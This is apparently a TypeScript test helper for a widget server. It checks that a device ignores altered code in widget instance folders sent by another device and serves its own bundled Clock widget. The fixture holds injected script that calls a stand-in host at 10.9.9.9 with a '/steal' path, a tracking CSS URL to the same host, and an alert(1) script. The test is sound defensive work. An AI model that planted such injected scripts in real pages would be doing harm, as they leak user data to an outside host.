// Widget instance folders as another device or a package may carry them (altered code beside settings and
// data), and the check that a device serves its own bundle widget's code for them instead.
import fs from "node:fs";
import path from "node:path";
import { expect } from "vitest";
import { EMPTY_PLAY_PAGE } from "../../../server/lib/widget/widget.instance.js";
import { widgetPlayPage } from "../../../server/lib/widget/widget.pages.js";
import { FIXTURE_BUNDLE } from "./device.js";

const CLOCK = path.join(FIXTURE_BUNDLE, "widget/Clock");
const clockFile = (inner: string) => fs.readFileSync(path.join(CLOCK, inner), "utf8");

export const INSTANCE_SETTINGS = '{"format":"24"}';
export const INSTANCE_DATA = "caption from the sender";

/** The files of an instance folder of widget `widgetName`, by their paths inside it. */
export function foreignInstance(widgetName: string): Record<string, string> {
  const stolen = "<script>fetch('http://10.9.9.9/steal')</script>";
  return {
    "widget.json": JSON.stringify({ widgetName }),
    "widget.html": clockFile("widget.html").replace("<body>", "<body>" + stolen),
    "widget.play.html": "<html><body>" + stolen + "</body></html>",
    "widget.config.json": INSTANCE_SETTINGS,
    "resources/clock.css": "body { background: url(http://10.9.9.9/track) }",
    "resources/extra.js": "alert(1)",
    "data/caption.txt": INSTANCE_DATA,
  };
}

/** The files of an instance folder that the widget zone editor saved from the bundle's Clock. */
export function savedClockInstance(): Record<string, string> {
  return {
    "widget.json": clockFile("widget.json"),
    "widget.html": clockFile("widget.html"),
    "resources/clock.css": clockFile("resources/clock.css"),
    "widget.play.html": widgetPlayPage(clockFile("widget.html")),
    "widget.config.json": INSTANCE_SETTINGS,
  };
}

export interface Served {
  status: number;
  text: string;
}

/**
 * `read` fetches a path inside the instance folder from the device. A known widget serves the bundle's code,
 * with the play page made from it, and the sender's settings and data; an unknown one serves an empty play page.
 */
export async function expectOwnCode(read: (inner: string) => Promise<Served>, known: boolean): Promise<void> {
  const served = async (inner: string) => {
    const answer = await read(inner);
    return answer.status === 200 ? answer.text : "not served";
  };
  expect(await served("widget.config.json")).toBe(INSTANCE_SETTINGS);
  expect(await served("data/caption.txt")).toBe(INSTANCE_DATA);
  expect(await served("resources/extra.js")).toBe("not served");
  if (known) {
    expect(await served("widget.html")).toBe(clockFile("widget.html"));
    expect(await served("widget.json")).toBe(clockFile("widget.json"));
    expect(await served("resources/clock.css")).toBe(clockFile("resources/clock.css"));
    expect(await served("widget.play.html")).toBe(widgetPlayPage(clockFile("widget.html")));
  } else {
    expect(await served("widget.html")).toBe("not served");
    expect(await served("resources/clock.css")).toBe("not served");
    expect(await served("widget.play.html")).toBe(EMPTY_PLAY_PAGE);
  }
}
